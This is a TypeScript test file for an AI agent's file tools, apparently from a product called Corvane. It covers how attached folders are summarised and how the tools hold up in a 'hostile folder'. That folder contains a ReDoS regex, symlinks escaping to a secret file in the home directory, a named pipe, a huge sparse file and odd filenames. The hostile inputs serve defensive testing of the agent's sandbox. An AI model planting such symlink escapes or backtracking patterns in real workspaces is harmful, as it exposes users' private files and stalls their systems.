test("of a large folder, the agent is told the folder, which it can search as one and never changes", async () => {
  const search = { query: "text 7", path: "" };
  const edit = { path: "", old: "7", new: "8" };
  const { cwd, model, runtime, session, toolResults } = await startConversation([
    "Which?",
    [
      { tool: "search_files", input: search },
      { tool: "search_files", input: { query: "text 7", files: "docs/*.md" } },
      { tool: "edit_file", input: edit },
    ],
    "Done.",
  ]);
  const link = async (at: number, isHere: boolean) => {
    const area = isHere ? cwd : path.join(cwd, `.corvane-agentic/attachments/${at}`);
    const file = path.join(area, isHere ? "源 码" : "docs", `${at}.md`);
    await mkdir(path.dirname(file), { recursive: true });
    await writeFile(file, `text ${at}`);
    const { href: uri } = pathToFileURL(file);
    const title = isHere ? `源 码/${at}.md` : `docs/${at}.md`;
    const _meta = isHere ? { corvane: { sourceUri: uri } } : undefined;
    return { type: "resource_link", name: `${at}.md`, title, uri, _meta };
  };
  const links = await Promise.all(Array.from({ length: 60 }, (_, at) => link(at, at >= 30)));
  const ask = (text: string, files: readonly object[] = []) =>
    runtime.call("session/prompt", { sessionId: session, prompt: [{ type: "text", text }, ...files] });
  const december = { type: "resource_link", name: "十二月.csv", uri: pathToFileURL("/tmp/十二月.csv").href };
  await ask("Read", [...links, december]);
  const told = String(model.requests.at(-1)?.messages.at(-1)?.content);
  const [, list = ""] = told.split("Attached files:\n");
  const [docs = "", ...others] = list.split("\n");
  expect(others).toEqual([
    `- 源 码 (a folder with 30 files): ${path.join(cwd, "源 码")}`,
    "- 十二月.csv: /tmp/十二月.csv",
  ]);
  const [, place = ""] = /^- docs \(a folder with 30 files\): (.*)$/.exec(docs) ?? [];
  search.path = place;
  edit.path = `${place}/7.md`;
  await ask("The seventh");
  expect(toolResults()).toEqual([
    expect.stringMatching(/^.+\/docs\/7\.md:1:text 7$/),
    expect.stringMatching(/^.+\/docs\/7\.md:1:text 7$/),
    expect.stringContaining("never changes"),
  ]);
});

test("a hostile folder costs nothing", async () => {
  const { cwd, home, prompt, runtime, session, toolResults } = await startConversation(
    [
      { tool: "search_files", input: { query: "(a+)+$", pattern: true } },
      { tool: "list_files", input: {} },
      { tool: "read_file", input: { path: "pipe" } },
      { tool: "read_file", input: { path: "huge" } },
      { tool: "read_file", input: { path: "binary" } },
      { tool: "read_file", input: { path: "interview.m4a" } },
      { tool: "read_file", input: { path: "gbk.txt" } },
      { tool: "write_file", input: { path: "nowhere", content: "escaped" } },
      { tool: "read_file", input: { path: "way/secret" } },
      { tool: "write_file", input: { path: "way/new", content: "" } },
      { tool: "delete_file", input: { path: "way" } },
    ],
    { answer: permit("reject_once") },
  );
  await writeFile(path.join(home, "secret"), "hidden");
  await symlink(home, path.join(cwd, "way"));
  await symlink(path.join(home, "escaped"), path.join(cwd, "nowhere"));
  await writeFile(path.join(cwd, "two\nlines"), "");
  for (const name of ["binary", "interview.m4a"])
    await writeFile(path.join(cwd, name), Buffer.from([1, 0, 2]));
  await writeFile(path.join(cwd, "gbk.txt"), Buffer.from([0xc4, 0xe3, 0xba, 0xc3]));
  await writeFile(path.join(cwd, "trap"), `${"a".repeat(40)}!`);
  await writeFile(path.join(cwd, "huge"), "");
  await truncate(path.join(cwd, "huge"), 2 ** 40);
  execFileSync("mkfifo", [path.join(cwd, "pipe")]);

  // No pattern holds up the other sessions, nor its own longer than the user likes.
  const stuck = prompt("Find something");
  await runtime.until(() => runtime.updates.some(({ status }) => status === "in_progress"));
  expect(await runtime.call("corvane/commands/list", { cwd })).toHaveProperty("commands");
  runtime.notify("session/cancel", { sessionId: session });
  expect(await stuck).toEqual({ stopReason: "cancelled" });

  expect(await prompt("Look around", { requester: { locale: "zh-CN" } })).toEqual({ stopReason: "refusal" });
  expect(toolResults()).toEqual([
    expect.stringContaining("interrupted"),
    expect.stringContaining('"two\\nlines"'),
    "Failed: pipe is not a file.",
    expect.stringContaining("huge is no text file"),
    expect.stringContaining("binary is no text file"),
    expect.stringContaining("tell the user to attach it"),
    "1\t你好",
    "Failed: nowhere is not a file.",
    expect.stringContaining("didn't allow this"),
    expect.stringContaining("didn't allow this"),
  ]);
  // The prompt shows the links' real targets, not their apparent paths.
  expect(runtime.requests.map(({ params }) => (params.toolCall as ValueRecord).title)).toEqual([
    `读取 ${home}/secret（在工作文件夹之外）`,
    `写入 ${home}/new（在工作文件夹之外）`,
    "删除 way",
  ]);
});
